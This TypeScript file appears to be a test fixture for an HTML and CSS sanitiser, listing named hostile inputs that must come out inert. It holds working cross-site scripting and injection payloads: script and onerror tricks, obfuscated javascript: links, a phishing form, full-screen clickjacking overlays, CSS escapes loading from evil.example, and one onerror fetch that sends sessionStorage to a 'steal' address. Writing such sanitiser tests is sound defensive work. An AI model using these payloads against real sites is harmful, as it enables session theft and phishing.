/**
 * Markup an attacker who controls one server text would send: each must come out
 * of the sanitiser inert (nothing runs, nothing loads from an address the reader
 * refuses, nothing is placed over the app).
 */
export const HOSTILE_HTML: readonly [name: string, html: string][] = [
  [
    'a stray "<" before a dropped tag',
    `<p>Pay by bank transfer.</p><<x>img src=x onerror="fetch('http://127.0.0.1:9502/steal?'+encodeURIComponent(JSON.stringify(sessionStorage)));window.__pwned=1">`,
  ],
  ['a script', '<p>a</p><script>window.__pwned=1</script><p>b</p>'],
  ['an unclosed script', '<p>a</p><script>window.__pwned=1 <p>b</p>'],
  ['mixed case and spaces', '<ScRiPt >window.__pwned=1</sCrIpT ><IMG SRC=x OnErRoR=window.__pwned=1>'],
  ['event attributes', '<p onclick="window.__pwned=1" ONMOUSEOVER=x class="c">t</p>'],
  ['a javascript: link', '<a href="javascript:window.__pwned=1">x</a><a href=" jav&#x09;ascript:alert(1)">y</a>'],
  ['an entity-hidden scheme', '<a href="&#106;avascript:alert(1)">x</a><a href="java&Tab;script:alert(1)">y</a>'],
  [
    'a data: picture and link',
    '<img src="data:image/png;base64,AAAA"><a href="data:text/html,<script>1</script>">x</a>',
  ],
  [
    'pictures from anywhere',
    '<img src="http://evil.example/t.png"><img src="about:///x"><img src="//evil.example/x.png">',
  ],
  [
    'a backslash address',
    '<img src="http://evil.example\\@127.0.0.1/x.png"><a href="https://evil.example\\@pay.example/">x</a>',
  ],
  ['a frame with srcdoc', '<iframe srcdoc="<script>window.__pwned=1</script>"></iframe>ok'],
  ['a form', '<form action="https://evil.example"><input name="pin"><button>Pay</button></form>'],
  [
    'meta refresh and base',
    '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">',
  ],
  ['svg with script', '<svg onload="window.__pwned=1"><script>window.__pwned=1</script></svg>'],
  ['nested and unclosed tags', '<div><p><b><i>deep<table><tr><td><img src=x onerror=alert(1)'],
  ['a comment hiding a tag', '<!--><img src=x onerror=alert(1)>--><p>ok</p>'],
  ['a template', '<template><img src=x onerror=alert(1)></template>'],
  [
    'an overlay over the app',
    '<a href="https://evil.example/phish" style="position:fixed;top:-100vh;left:-100vw;width:300vw;height:300vh;z-index:2147483647;opacity:0">.</a>',
  ],
  ['a picture through escaped css', '<p style="background-image:u\\72l(http://evil.example/track.png)">t</p>'],
  ['a picture through image-set', `<p style="background-image:image-set('http://evil.example/imgset.png' 1x)">t</p>`],
  [
    'a sheet that reaches out',
    '<style>@import url(http://evil.example/x.css); :host{position:fixed;inset:0;z-index:9}</style><p>t</p>',
  ],
];

/** The block's own styling text an attacker would send beside the markup. */
export const HOSTILE_CSS: readonly [name: string, css: string][] = [
  ['an overlay', ':host{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647}'],
  ['a loading escape', 'p{background:u\\72l(http://evil.example/a.png)}'],
  ['an import', "@import 'http://evil.example/x.css'; p{color:red}"],
  ['a transform', 'p{transform:translateY(-500px)}'],
  ['a breaking brace', 'p{color:red\\7d body\\7b background:url(http://evil.example/b.png)}'],
  ['a sheet in markup', '<style>p{background-image:image(http://evil.example/c.png)}</style>'],
];
